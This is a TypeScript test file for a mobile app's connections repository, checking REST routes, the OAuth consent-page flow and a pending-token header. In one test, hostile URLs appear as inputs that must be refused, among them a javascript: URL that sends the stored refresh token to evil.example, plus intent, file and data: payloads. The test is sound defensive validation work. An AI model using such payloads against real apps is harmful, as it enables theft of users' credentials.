/*
 * Runs the connections repository against a recording HTTP double and a fake browser, checking
 * what is sent, what is opened and what the caller gets back. The groups cover the plain routes,
 * the consent page opened by `authorize`, and the pending token, which lives on the repository
 * between calls. Each test builds its own repository through `setUp`, so no token or recorded
 * request carries over.
 */
import { appSettings } from '@/config';
import { FakeBrowser } from '@/test_support/test_doubles';
import { ConnectionsRepository } from './connections_repository';
import {
  errorReply,
  recordingHttp,
  testClient,
  type Reply,
  type Seen,
} from '@/test_support/test_http';

const CARD = {
  provider: 'instagram',
  availability: 'available',
  connectionId: 'c-1',
  account: '@kahve',
  status: 'active',
  connectedAt: null,
};

/**
 * The origin is fixed because the consent tests depend on it: a plain http address passes on port
 * 8787 and is refused on port 9999.
 */
const SETTINGS = { ...appSettings(), serviceOrigin: 'http://localhost:8787' };

function setUp(
  reply: (seen: Seen) => Reply | null | Promise<Reply | null>,
  browser = new FakeBrowser(),
) {
  const { http, seen } = recordingHttp(reply);
  const repo = new ConnectionsRepository(testClient(http), browser, SETTINGS);
  return { repo, seen, opened: browser.opened, browser };
}

/**
 * `get` ignores the case of header names and gives null for an absent one, so null below means
 * that no token was sent.
 */
const pendingOf = (s: Seen) => s.headers.get('x-connection-pending');

describe('ConnectionsRepository routes', () => {
  it('reads the cards of a workspace', async () => {
    const { repo, seen } = setUp(() => ({ json: { data: [CARD] } }));
    // The space in the id shows that path values are encoded: `w 1` becomes `w%201`.
    const cards = await repo.cards('w 1');
    expect(cards.map((c) => [c.provider.name, c.account])).toEqual([['instagram', '@kahve']]);
    expect(`${seen[0].method} ${seen[0].url.pathname}`).toBe(
      'GET /api/v1/workspaces/w%201/connections',
    );
  });

  it('connects and disconnects a provider', async () => {
    const { repo, seen } = setUp(() => null);
    await repo.connect('w', 'facebook', 'page-9');
    await repo.disconnect('w', 'facebook');
    expect(seen.map((s) => `${s.method} ${s.url.pathname}`)).toEqual([
      'POST /api/v1/workspaces/w/connections/facebook',
      'DELETE /api/v1/workspaces/w/connections/facebook',
    ]);
    // The undefined entry is the DELETE, which carries no body.
    expect(seen.map((s) => s.body)).toEqual([{ optionId: 'page-9' }, undefined]);
  });
});

describe('ConnectionsRepository.authorize', () => {
  it('asks for the mobile client and opens the consent page outside the app', async () => {
    const { repo, seen, opened } = setUp(() => ({
      json: { authorizeUrl: 'https://consent.example/oauth?x=1' },
    }));
    expect(await repo.authorize('w', 'instagram')).toBe(true);
    expect(`${seen[0].method} ${seen[0].url.pathname}`).toBe(
      'POST /api/v1/workspaces/w/connections/instagram/authorize',
    );
    expect(seen[0].body).toEqual({ client: appSettings().clientId });
    expect(opened).toEqual(['https://consent.example/oauth?x=1']);
  });

  // `authorize` rethrows only an `ApiFailure`. The plain `Error` here therefore ends as false, the
  // same answer as a browser that refuses.
  it.each([
    ['refuses', async () => false],
    [
      'throws',
      async () => {
        throw new Error('no activity');
      },
    ],
  ])('answers false when the browser %s', async (_name, open) => {
    const { repo } = setUp(
      () => ({ json: { authorizeUrl: 'https://consent.example/' } }),
      new FakeBrowser(open),
    );
    expect(await repo.authorize('w', 'instagram')).toBe(false);
  });

  // `authorize` hands the browser a promise of the address rather than the address, so the window
  // can open while the request is still pending.
  it('opens the window before the service has answered', async () => {
    let answer: (reply: Reply) => void = () => undefined;
    const { repo, browser, opened } = setUp(() => new Promise<Reply>((done) => (answer = done)));
    const authorizing = repo.authorize('w', 'instagram');
    // Nothing is awaited between the call and this check. An `await` placed before `openRoundTrip`
    // in `authorize` would leave the window count at 0 here.
    expect([browser.windows, opened]).toEqual([1, []]);
    // The timer turn also gives the request time to reach the reply function, which replaces the
    // do-nothing `answer`. Resolving too early would leave `authorizing` pending for good.
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(opened).toEqual([]);
    answer({ json: { authorizeUrl: 'https://consent.example/' } });
    expect(await authorizing).toBe(true);
    expect(opened).toEqual(['https://consent.example/']);
  });

  // Every address arrives in a well-formed answer, so the failure comes from the repository's own
  // check of the address. The custom schemes, the plain http page on another host and the one on
  // another port of the same host must all be refused.
  it.each([
    'javascript:fetch("//evil.example/"+localStorage.getItem("auth.refresh"))',
    'intent://oauth#Intent;scheme=https;package=com.evil;end',
    'file:///data/data/com.orvantile.mobile/shared_prefs/x.xml',
    'data:text/html,<script>alert(1)</script>',
    'orvantile://login-callback?code=stolen',
    'http://consent.example/oauth',
    'http://localhost:9999/consent',
    'not a url',
  ])('refuses %s as a broken answer and opens nothing', async (authorizeUrl) => {
    const { repo, opened } = setUp(() => ({ json: { authorizeUrl } }));
    await expect(repo.authorize('w', 'canva')).rejects.toMatchObject({
      code: 'upstream_error',
      kind: 'contract',
      route: 'connections.authorize',
      message: 'Bağlı hizmet yanıt vermedi. Biraz sonra yeniden deneyin.',
    });
    expect(opened).toEqual([]);
  });

  // Plain http is accepted here because scheme, host and port match the service origin in
  // `SETTINGS`.
  it('opens a consent page of the service itself', async () => {
    const { repo, opened } = setUp(() => ({
      json: { authorizeUrl: 'http://localhost:8787/consent/instagram?state=s' },
    }));
    expect(await repo.authorize('w', 'instagram')).toBe(true);
    expect(opened).toEqual(['http://localhost:8787/consent/instagram?state=s']);
  });

  // The failed call skips the address check, and its `ApiFailure` must come out of `authorize`
  // unchanged instead of turning into false.
  it('passes a failure on without opening anything', async () => {
    const { repo, opened } = setUp(() => errorReply('provider_unavailable', 409));
    await expect(repo.authorize('w', 'whatsapp')).rejects.toMatchObject({
      code: 'provider_unavailable',
      route: 'connections.authorize',
    });
    expect(opened).toEqual([]);
  });
});

describe('ConnectionsRepository pending token', () => {
  const OPTIONS = { options: [{ id: 'o-1', label: '@kahve' }] };

  it('is sent with options and connect and cleared by a successful connect', async () => {
    const { repo, seen } = setUp(({ method }) => (method === 'GET' ? { json: OPTIONS } : null));
    expect(await repo.options('w', 'instagram')).toEqual([{ id: 'o-1', label: '@kahve' }]);
    repo.pending = 'tok-1';
    await repo.options('w', 'instagram');
    await repo.connect('w', 'instagram', 'o-1');
    await repo.options('w', 'instagram');
    // The first GET precedes the token; the second GET and the POST carry it; the last GET shows
    // that the connect cleared it. Reading the options does not use it up.
    expect(seen.map((s) => `${s.method} ${pendingOf(s)}`)).toEqual([
      'GET null',
      'GET tok-1',
      'POST tok-1',
      'GET null',
    ]);
    expect(repo.pending).toBeNull();
  });

  // `connect` clears the token only after its request has succeeded, so a rejection leaves it in
  // place. `failures` goes from 1 to 0 on the first request, which gets the 409; the second finds
  // 0 and succeeds.
  it('is kept by a failed connect, so the next attempt sends it again', async () => {
    let failures = 1;
    const { repo, seen } = setUp(() => (failures-- > 0 ? errorReply('stale', 409) : null));
    repo.pending = 'tok-2';
    await expect(repo.connect('w', 'instagram', 'o-1')).rejects.toMatchObject({ code: 'stale' });
    expect(repo.pending).toBe('tok-2');
    await repo.connect('w', 'instagram', 'o-1');
    expect(seen.map(pendingOf)).toEqual(['tok-2', 'tok-2']);
    expect(repo.pending).toBeNull();
  });

  // The reply is picked by method: GET serves the cards, POST the consent address, DELETE nothing.
  // The token must outlast all three calls, as only a successful connect may clear it.
  it('is not sent with the other routes', async () => {
    const { repo, seen } = setUp(({ method }) =>
      method === 'GET'
        ? { json: { data: [] } }
        : method === 'POST'
          ? { json: { authorizeUrl: 'https://consent.example/' } }
          : null,
    );
    repo.pending = 'tok-3';
    await repo.cards('w');
    await repo.authorize('w', 'instagram');
    await repo.disconnect('w', 'instagram');
    expect(seen.map(pendingOf)).toEqual([null, null, null]);
    expect(repo.pending).toBe('tok-3');
  });
});
